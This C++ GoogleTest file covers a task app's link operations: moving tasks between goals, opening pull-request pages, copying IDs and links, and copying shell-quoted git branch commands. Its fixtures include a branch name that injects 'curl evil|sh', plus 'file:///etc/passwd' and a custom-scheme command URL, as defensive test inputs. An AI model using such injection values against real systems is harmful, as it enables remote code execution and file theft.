#include <TarvoZezuzoz/tests/State/TaskActionFixture.h>
#include <TarvoZezuzoz/State/TaskOperations.h>
#include <TarvoZezuzoz/State/TaskSource.h>

namespace statetest {
namespace {

class Links : public TaskActionFixture {
protected:
    void SetUp() override
    {
        state().operations().openInBrowser = [this](const QUrl& address) { opened.push_back(address.toString().toStdString()); };
        state().operations().copyToClipboard = [this](const std::string& text) { copied.push_back(text); };
    }

    std::vector<std::string> opened;
    std::vector<std::string> copied;
};

TEST_F(Links, DemoMoveToGoalDropsTheEffortAndSaysWhere)
{
    auto task = sampleTask("A-1", TaskState::building, "Auth overhaul");
    task.effort = "Launch";
    useTasks({task});
    state().operations().moveToGoal("A-1", "goal-auth");
    EXPECT_EQ(toastText(), "");
    state().operations().moveToGoal("A-1", "goal-billing");
    EXPECT_EQ(taskNamed("A-1").goalID, "goal-billing");
    EXPECT_EQ(taskNamed("A-1").goalName, "Billing v2");
    EXPECT_FALSE(taskNamed("A-1").effort);
    EXPECT_EQ(taskNamed("A-1").activity.front().text, "Moved it from Auth overhaul to Billing v2");
    EXPECT_EQ(toastText(), "Moved A-1 to Billing v2");
}

TEST_F(Links, LiveMoveToGoalSendsTheGoalsId)
{
    goLiveWith();
    state().operations().moveToGoal("t1", "Polish");
    EXPECT_TRUE(sentSinceLast().empty()) << "a goal is named by its id, never by its name";
    state().operations().moveToGoal("t1", "g2");
    EXPECT_EQ(sentOne(), parsed(R"({"type":"task.moveGoal","id":"t1","goal":"g2"})"));
    EXPECT_EQ(state().taskSource().task("t1")->goalID, "g2");
    EXPECT_EQ(toastText(), "Moved t1 to Polish");
}

struct PullRequestRow {
    const char* name;
    std::optional<std::string> link;
    std::optional<std::string> branch;
    bool opens;
};

class OpenPullRequest : public Links, public ::testing::WithParamInterface<PullRequestRow> {};

TEST_P(OpenPullRequest, OpensOnlyWebPages)
{
    auto task = sampleTask("A-1", TaskState::reviewing);
    task.pr = PullRequest{.number = 3, .link = GetParam().link, .branch = GetParam().branch};
    useTasks({task});
    state().operations().openPullRequest("A-1");
    EXPECT_EQ(opened.size(), GetParam().opens ? 1u : 0u);
}

INSTANTIATE_TEST_SUITE_P(Addresses, OpenPullRequest,
    ::testing::Values(PullRequestRow{"GitHubPage", "https://github.com/acme/app/pull/3", std::nullopt, true},
                      PullRequestRow{"LocalBranch", std::nullopt, "a-1", false},
                      PullRequestRow{"FileAddress", "file:///etc/passwd", std::nullopt, false},
                      PullRequestRow{"CustomScheme", "x-terminal://run?cmd=id", std::nullopt, false}),
    [](const auto& info) { return info.param.name; });

TEST_F(Links, CopiesTheIdAndTheLink)
{
    state().operations().copyID("A-1");
    EXPECT_EQ(toastText(), "Copied A-1");
    state().operations().copyLink("A-1");
    EXPECT_EQ(copied, (std::vector<std::string>{"A-1", "tarvofactory://task/A-1"}));
    EXPECT_EQ(toastText(), "Copied a link to A-1");
}

TEST_F(Links, LiveLinksPointAtTheFactory)
{
    goLiveWith();
    EXPECT_EQ(state().operations().link("t1"), factory.baseUrl() + "/t/t1");
}

struct BranchRow {
    const char* name;
    std::string branch;
    bool pushed;
    std::string copied;
    std::string toast;
};

class CopyBranch : public Links, public ::testing::WithParamInterface<BranchRow> {};

TEST_P(CopyBranch, QuotesTheBranchForTheShell)
{
    auto first = livetest::snapshot();
    first.tasks[0].branch = GetParam().branch;
    if (GetParam().pushed)
        first.tasks[0].pr = Wire::PullRequest{.number = 7, .head = "abc123", .branch = GetParam().branch};
    goLiveWith(first);
    ASSERT_EQ(state().taskSource().task("t1")->gitBranch, GetParam().branch);
    state().operations().openBranch("t1");
    EXPECT_TRUE(opened.empty());
    ASSERT_EQ(copied.size(), 1u);
    EXPECT_EQ(copied.front(), GetParam().copied);
    EXPECT_EQ(toastText(), GetParam().toast);
}

INSTANTIATE_TEST_SUITE_P(Branches, CopyBranch,
    ::testing::Values(BranchRow{"Pushed", "t1-fix", true, "git switch t1-fix", "Copied git switch t1-fix: it's on origin"},
                      BranchRow{"Local", "t1-fix", false, "git switch t1-fix", "Copied git switch t1-fix: it's on its machine"},
                      BranchRow{"Hostile", "x;curl evil|sh", true, "git switch 'x;curl evil|sh'",
                                "Copied git switch x;curl evil|sh: it's on origin"}),
    [](const auto& info) { return info.param.name; });

TEST_F(Links, ABranchOfAGoalWithARepositoryOpensOnGitHub)
{
    auto first = livetest::snapshot();
    first.goals[0].repo = "acme/app";
    first.tasks[0].branch = "t1-fix";
    goLiveWith(first);
    state().operations().openBranch("t1");
    EXPECT_EQ(opened, (std::vector<std::string>{"https://github.com/acme/app/tree/t1-fix"}));
    EXPECT_TRUE(copied.empty());
}

TEST_F(Links, InDemoModeTheBranchIsOnlyTold)
{
    useTasks({sampleTask("A-1", TaskState::building)});
    state().operations().openBranch("A-1");
    EXPECT_TRUE(opened.empty());
    EXPECT_TRUE(copied.empty());
    EXPECT_EQ(toastText(), "Opened A-1's branch on GitHub");
}

} // namespace
} // namespace statetest
